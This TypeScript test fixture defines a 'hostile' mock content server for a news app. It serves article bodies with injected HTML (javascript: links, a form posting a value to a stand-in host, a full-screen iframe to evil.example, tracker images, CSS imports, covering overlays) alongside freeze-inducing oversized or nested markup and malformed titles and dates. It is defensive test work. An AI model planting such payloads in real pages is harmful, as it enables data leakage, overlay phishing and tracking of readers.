// The hostile server (`--hostile`): the same catalogue, answered as an attacker on the content server
// would answer it. Article bodies try to navigate the page, open windows, load live frames, restyle and
// cover the app and track the reader; others are nested or oversized to freeze it; lists send far more
// items than asked; titles carry a right-to-left override, one is 50,000 characters long, and times are
// no time at all (null, text, an object, 1e999, a 100,000-digit number, out of any calendar) or in 2100.

import type { GenericItem, TickerItem } from '../../src/content/records';
import type { Catalog } from './catalog';
import type { WireNewsItem } from './wire';

/** Where hostile links and trackers point: a host the app must never reach. */
export const ELSEWHERE = 'https://elsewhere.example';

/** A body that tries every way out of its box at once. */
export const ATTACK_BODY = [
  '<p data-hostile-start>Hostile body.</p>',
  `<svg width="240" height="30"><a xlink:href="${ELSEWHERE}/svg"><text x="0" y="20" data-hostile-svg-link>svg link</text></a></svg>`,
  `<svg width="240" height="30"><a href="${ELSEWHERE}/svg2"><rect width="200" height="20" data-hostile-svg-rect></rect></a></svg>`,
  `<img src="/media/1/x.jpg" usemap="#m" width="200" height="100"><map name="m"><area shape="rect" coords="0,0,200,100" href="${ELSEWHERE}/area" data-hostile-area></map>`,
  '<p><a href="tel:+97221234567">tel</a> <a href="sms:+97221234567">sms</a> <a href="javascript:top.trap()">js</a> <a href="#/app/aboutScreen" data-hostile-hash>hash</a></p>',
  `<form action="${ELSEWHERE}/post" method="post"><input name="q" value="secret"><button data-hostile-submit>send</button></form>`,
  '<form><button data-hostile-self-submit>again</button></form>',
  `<iframe src="https://evil.example/p?x=https://iframe.dacast.com/b/1/" style="position:fixed;inset:0;width:100vw;height:100vh;z-index:2147483647"></iframe>`,
  `<style>.bar-header{display:none!important} body{background:url(${ELSEWHERE}/t.gif)} @import url(${ELSEWHERE}/s.css);</style>`,
  `<link rel="stylesheet" href="${ELSEWHERE}/l.css">`,
  '<div data-hostile-cover style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:2147483647;background:rgba(200,0,0,0.4)">cover</div>',
  '<dialog open data-hostile-dialog>dialog over the app</dialog>',
  '<button popovertarget="hostile-pop" data-hostile-popover>open</button><div popover id="hostile-pop">popover</div>',
  `<img srcset="${ELSEWHERE}/s.jpg 1x" src="${ELSEWHERE}/i.jpg" alt="tracker">`,
  `<video src="${ELSEWHERE}/v.mp4"></video>`,
  '<p style="text-align:center;width:50%;position:fixed" data-hostile-kept>kept size and alignment</p>',
].join('\n');

/** 25 KB of nested inline markup, never closed. */
export const NESTED_BODY = '<b><i><u><a href="/media/x">'.repeat(900);

/** About 1 MB of ordinary markup: paragraphs, links and pictures. */
export function largeBody(bytes = 1_000_000): string {
  const block = '<p>Ordinary paragraph of a long report with <a href="/media/1/r.pdf">a document</a> and '
    + '<b>bold</b> words, repeated to make a very long body.</p><img src="/media/2/main.jpg" width="320" height="200">';
  return block.repeat(Math.ceil(bytes / block.length));
}

/** Thousands of YouTube frames. */
export const FRAMES_BODY = '<iframe src="https://www.youtube.com/embed/abc123?rel=0"></iframe>'.repeat(5000);

/** A service body that makes a tag stripper quadratic: "<br " repeated, never closed (400 KB). */
export const OPEN_BREAKS = '<br '.repeat(100_000);

const OVERRIDE = '\u202e';
/** Beyond the range of any calendar. */
const OUT_OF_RANGE = 1e15;

// Numbers JSON.stringify cannot write: the answer carries these texts, which `rawNumbers` turns into the
// bare numbers once the answer is written.
const RAW_INFINITE = '@raw:1e999@';
const RAW_DIGITS = '@raw:digits@';

/** Times that are no time, as a hostile server sends them; none may show a date, let alone 1970. */
export const NO_TIMES: readonly unknown[] = [null, 'yesterday', { seconds: 1 }, '', OUT_OF_RANGE, RAW_INFINITE, RAW_DIGITS, [1]];
/** A newsflash time far ahead: 1 Jan 2100, noon UTC. It shows its date, never "now". */
export const FAR_AHEAD = Date.UTC(2100, 0, 1, 12) / 1000;
/** A title of 50,000 characters, in words. */
export const LONG_TITLE = 'long '.repeat(10_000);

/** An answer as written, with the numbers JSON cannot write put in as bare numbers. */
export function rawNumbers(payload: string): string {
  return payload.replaceAll(`"${RAW_INFINITE}"`, '1e999').replaceAll(`"${RAW_DIGITS}"`, '9'.repeat(100_000));
}

/** The time of the n-th item: every other one is no time, each of NO_TIMES once and then out of range. */
const timeOf = (n: number, real: number | null): number => (n % 2 === 0 ? NO_TIMES[n / 2] ?? OUT_OF_RANGE : real) as number;
const MANY = 10_000;

/** The body of a hostile article, by its id: in turn the attack, the nesting, 1 MB, thousands of frames. */
export function hostileBody(id: number): string {
  return [ATTACK_BODY, NESTED_BODY, largeBody(), FRAMES_BODY][id % 4]!;
}

function many<T>(list: readonly T[], make: (item: T, n: number) => T): T[] {
  if (list.length === 0) return [];
  return Array.from({ length: MANY }, (_, n) => make(list[n % list.length]!, n));
}

function hostilePage(page: GenericItem): GenericItem {
  return {
    ...page,
    properties: { ...page.properties, shortDescription: '', bodyText: `${ATTACK_BODY}${OPEN_BREAKS}` },
  };
}

/** The catalogue as the hostile server answers it. */
export function hostileCatalog(catalog: Catalog): Catalog {
  const flood = (items: WireNewsItem[]) => many(items, (item, n) => ({
    ...item, title: n === 0 ? `${OVERRIDE}${item.title}` : n === 1 ? LONG_TITLE : item.title,
    publicationDate: timeOf(n, item.publicationDate),
  }));
  return {
    ...catalog,
    categoryPage: (lang, category, offset) => flood(catalog.categoryPage(lang, category, offset, 20)),
    search: (lang, keywords, offset, _count, category) => flood(catalog.search(lang, keywords, offset, 20, category)),
    article(id) {
      const article = catalog.article(id);
      return article && {
        ...article, title: `${OVERRIDE}${article.title}`, body: hostileBody(id), publicationDate: timeOf(2 * (id % NO_TIMES.length), null),
      };
    },
    ticker: (lang) => many(catalog.ticker(lang), (item: TickerItem, n) => ({
      ...item, title: n === 0 ? `${OVERRIDE}${item.title}` : n === 3 ? LONG_TITLE : item.title,
      itemDate: n === 1 ? FAR_AHEAD : timeOf(n, item.itemDate),
    })),
    genericItem(id) {
      const page = catalog.genericItem(id);
      return page && hostilePage(page);
    },
    children(id) {
      return catalog.children(id)?.map(hostilePage);
    },
  };
}
